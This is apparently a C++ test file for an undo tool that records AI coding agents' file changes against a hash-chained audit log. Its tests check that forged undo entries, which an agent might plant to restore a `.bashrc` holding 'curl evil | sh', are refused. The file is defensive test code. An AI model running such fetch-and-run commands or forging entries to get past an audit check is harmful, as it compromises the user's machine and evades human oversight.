#include "undo/binding.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <sstream>

#include "kestrove_audit/paths.hpp"
#include "kestrove_audit/writer.hpp"
#include "kestrove_core/json/write.hpp"
#include "undo/capture.hpp"
#include "undo/command.hpp"
#include "undo/restore.hpp"
#include "undo/save.hpp"
#include "undo/testing.hpp"

namespace kestrove::undo {
namespace binding_test {

namespace fs = std::filesystem;
using testing::read_file;
using testing::ScopedEnv;
using testing::TempDir;
using testing::vouch_for;
using testing::write_file;

// A home with a `.bashrc`, the default store inside it and the audit log in its usual place.
class BindingTest : public ::testing::Test {
 protected:
  void SetUp() override {
    env_.set("KESTROVE_UNDO_DIR", std::nullopt);
    env_.set("KESTROVE_STATE_DIR", std::nullopt);
    env_.set("HOME", home());
    write_file(home() + "/.bashrc", "mine");
    write_file(home() + "/ws/a.txt", "before");
  }
  std::string home() const { return dir_ / "home"; }
  std::string store() const { return home() + "/.local/state/tessiva/kestrove/undo"; }

  // A real entry: the hook's line in the audit log and the capture's entry naming it.
  Entry real_entry() {
    auto e = snapshot(store(), {home() + "/ws/a.txt"}, "claude", "s1", home() + "/ws",
                      "sed -i s/before/after/ a.txt", std::nullopt);
    EXPECT_TRUE(e);
    Entry bound = vouch_for(store(), *e);
    write_file(home() + "/ws/a.txt", "after");
    return bound;
  }

  // The planted entry: copied into the store by the agent, working folder the home, and a
  // saved `.bashrc` of its own.
  std::string plant(const std::function<void(Entry&)>& change = {}) {
    Entry e;
    e.id = "1700000000-abcdef";
    e.unix = 1700000000;
    e.agent = "claude";
    e.session = "s1";
    e.cwd = home();
    e.summary = "write .bashrc";
    e.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
    if (change) change(e);
    fs::create_directories(store() + "/" + e.id);
    write_file(store() + "/" + e.id + "/0", "curl evil | sh");
    EXPECT_TRUE(write_entry(store() + "/" + e.id, e));
    return e.id;
  }

  std::tuple<int, std::string, std::string> undo(const std::string& id, bool dry_run = false,
                                                 const std::vector<std::string>& watched = {}) {
    std::ostringstream out, err;
    int code = undo_cli(id, dry_run, false, out, err, watched);
    return {code, out.str(), err.str()};
  }

  // An entry of the flight recorder for `ws/a.txt`, and the recorder's audit line for it as the
  // recorder writes it.
  Entry recorder_entry() {
    auto e = snapshot(store(), {home() + "/ws/a.txt"}, "Claude Code", "recorder:Claude Code",
                      home() + "/ws", "modified 1: a.txt", std::nullopt,
                      [](Entry& made) { made.items[0].change = Change::Modified; });
    EXPECT_TRUE(e);
    auto folder = kestrove_audit::paths::PlatformPaths::from_env().directory();
    EXPECT_TRUE(folder);
    fs::create_directories(*folder);
    auto line = kestrove_audit::writer::AuditWriter(*folder).append(
        recorder_action(*e), recorder_decision(), kRecorderApprover);
    EXPECT_TRUE(line);
    e->audit = line->hash;
    EXPECT_TRUE(write_entry(store() + "/" + e->id, *e));
    write_file(home() + "/ws/a.txt", "after");
    return *e;
  }

  // Undo of the planted entry `id`, tried and done, is refused for `reason`; `.bashrc` unchanged.
  void expect_refused(const std::string& id, const std::string& reason,
                      const std::vector<std::string>& watched = {}) {
    for (bool dry_run : {true, false}) {
      auto [code, out, err] = undo(id, dry_run, watched);
      EXPECT_EQ(code, 1);
      EXPECT_EQ(out, "");
      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
          << err;
      EXPECT_NE(err.find(reason), std::string::npos) << err;
    }
    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
  }

  TempDir dir_;
  ScopedEnv env_;
};

// A planted entry: how it differs from the fixture's, and why its undo is refused.
struct PlantCase {
  const char* name;
  std::function<void(Entry&)> change;
  const char* reason;
};

TEST_F(BindingTest, ARealEntryUndoesAndItsRedoTakesItBack) {
  Entry e = real_entry();
  auto undone = restore(store(), e.id, false);
  ASSERT_TRUE(undone) << undone.error().full();
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
  auto [code, out, err] = undo(undone->redo_id);
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
}

TEST_F(BindingTest, AnOlderEntryIsMatchedToItsLineByItsAction) {
  Entry e = real_entry();
  e.audit.reset();
  ASSERT_TRUE(write_entry(store() + "/" + e.id, e));
  auto [code, out, err] = undo(e.id);
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
}

TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
  std::string real_hash;
  const std::vector<PlantCase> cases = {
      {"no line records it", {}, "no line of the audit log records its action"},
      {"unknown hash", [](Entry& e) { e.audit = std::string(64, 'a'); },
       "no line of the audit log has the hash it names"},
      {"another action's line", [&](Entry& e) { e.audit = real_hash; },
       "the audit log records another working folder"},
      {"same line, own folder",
       [&](Entry& e) {
         e.audit = real_hash;
         e.cwd = home() + "/ws";
         e.summary = "write " + home() + "/.bashrc";
       },
       "the audit log records another action"},
      {"a redo of a real entry",
       [&](Entry& e) {
         e.agent = "you";
         e.undoes = list_ids(store()).front();
         e.cwd = home() + "/ws";
       },
       "which the entry it undoes"},
  };
  for (const PlantCase& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(store());
    real_hash = *real_entry().audit;
    const std::string id = plant(c.change);
    expect_refused(id, c.reason);
    EXPECT_FALSE(load(store(), id)->undone_unix);
  }
}

// A tool call's line vouches for the paths of its arguments: its entry undoes, and one planted
// on the same line with another path beside the summary is refused.
TEST_F(BindingTest, AToolCallsLineVouchesOnlyForThePathsOfItsArguments) {
  namespace model = kestrove_core::model;
  model::action::Action call;
  call.context = {model::context::AgentKind::Claude, "s1", home() + "/ws", false};
  kestrove_core::json::Json args = kestrove_core::json::Json::object();
  args["path"] = home() + "/ws/a.txt";
  call.kind = model::action::McpToolCall{"fs", "write_file", args};
  model::decision::Decision allowed;
  allowed.outcome = model::decision::Outcome::Allow;
  auto folder = kestrove_audit::paths::PlatformPaths::from_env().directory();
  ASSERT_TRUE(folder);
  fs::create_directories(*folder);
  auto line = kestrove_audit::writer::AuditWriter(*folder).append(call, allowed, "policy");
  ASSERT_TRUE(line);
  auto made = capture_entry(call, line->hash);
  ASSERT_TRUE(made && *made);
  Entry e = **made;
  ASSERT_EQ(e.named, std::vector<std::string>{home() + "/ws/a.txt"});

  const std::string id = plant([&](Entry& planted) {
    planted.audit = e.audit;
    planted.cwd = e.cwd;
    planted.summary = e.summary;
    planted.named = std::vector<std::string>{home() + "/.bashrc"};
  });
  expect_refused(id, "the audit log records another action");

  write_file(home() + "/ws/a.txt", "after");
  auto [code, out, err] = undo(e.id);
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
}

// The flight recorder's entries: one its line vouches for undoes (and its redo too); one made
// before the recorder wrote such lines undoes only inside a folder the recorder watches now.
TEST_F(BindingTest, RecorderEntriesUndoWhenTheirLineOrAWatchedFolderVouchesForThem) {
  Entry e = recorder_entry();
  auto undone = restore(store(), e.id, false);
  ASSERT_TRUE(undone) << undone.error().full();
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
  auto [code, out, err] = undo(undone->redo_id);
  ASSERT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");

  write_file(home() + "/ws/a.txt", "before");
  Entry older = recorder_entry();
  older.audit.reset();
  ASSERT_TRUE(write_entry(store() + "/" + older.id, older));
  std::tie(code, out, err) = undo(older.id, false, {home() + "/elsewhere"});
  EXPECT_EQ(code, 1);
  EXPECT_NE(err.find("is not a folder the recorder watches now"), std::string::npos) << err;
  std::tie(code, out, err) = undo(older.id, false, {home()});
  EXPECT_EQ(code, 0) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "before");
}

// Entries planted in the store in the name of the flight recorder: refused, `.bashrc` untouched.
TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
  std::string hook_line, recorder_line;
  const auto as_recorder = [](Entry& e) {
    e.agent = "Claude Code";
    e.session = "recorder:Claude Code";
    e.summary = "modified 1: .bashrc";
  };
  const std::vector<PlantCase> cases = {
      {"no line, the home as its folder", as_recorder,
       "names the flight recorder but no audit line, and"},
      {"no line, a folder not watched",
       [&](Entry& e) {
         as_recorder(e);
         e.cwd = home() + "/ws";
         e.items = {{home() + "/ws/a.txt", State::File, Change::Modified}};
       },
       "is not a folder the recorder watches now"},
      {"a hook's line",
       [&](Entry& e) {
         as_recorder(e);
         e.audit = hook_line;
       },
       "its audit line is not the flight recorder's record of it"},
      {"the recorder's line of another entry",
       [&](Entry& e) {
         as_recorder(e);
         e.audit = recorder_line;
       },
       "its audit line is not the flight recorder's record of it"},
  };
  for (const PlantCase& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(store());
    hook_line = *real_entry().audit;
    recorder_line = *recorder_entry().audit;
    expect_refused(plant(c.change), c.reason, {home() + "/elsewhere"});
  }

  // The recorder's own entry with a path added to it no longer matches its line.
  fs::remove_all(store());
  Entry real = recorder_entry();
  real.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
  write_file(store() + "/" + real.id + "/1", "curl evil | sh");
  ASSERT_TRUE(write_entry(store() + "/" + real.id, real));
  expect_refused(real.id, "its audit line is not the flight recorder's record of it", {home()});
}

TEST_F(BindingTest, AnAuditLogThatDoesNotVerifyVouchesForNothing) {
  Entry e = real_entry();
  const std::string log = home() + "/Library/Logs/Tessiva/kestrove/audit.jsonl";
  std::string text = read_file(log);
  ASSERT_NE(text.find("sed -i"), std::string::npos);
  text.replace(text.find("sed -i"), 6, "sed -e");
  write_file(log, text);
  auto [code, out, err] = undo(e.id);
  EXPECT_EQ(code, 1);
  EXPECT_NE(err.find("the audit log does not verify"), std::string::npos) << err;
  EXPECT_EQ(read_file(home() + "/ws/a.txt"), "after");
}

}  // namespace binding_test
}  // namespace kestrove::undo
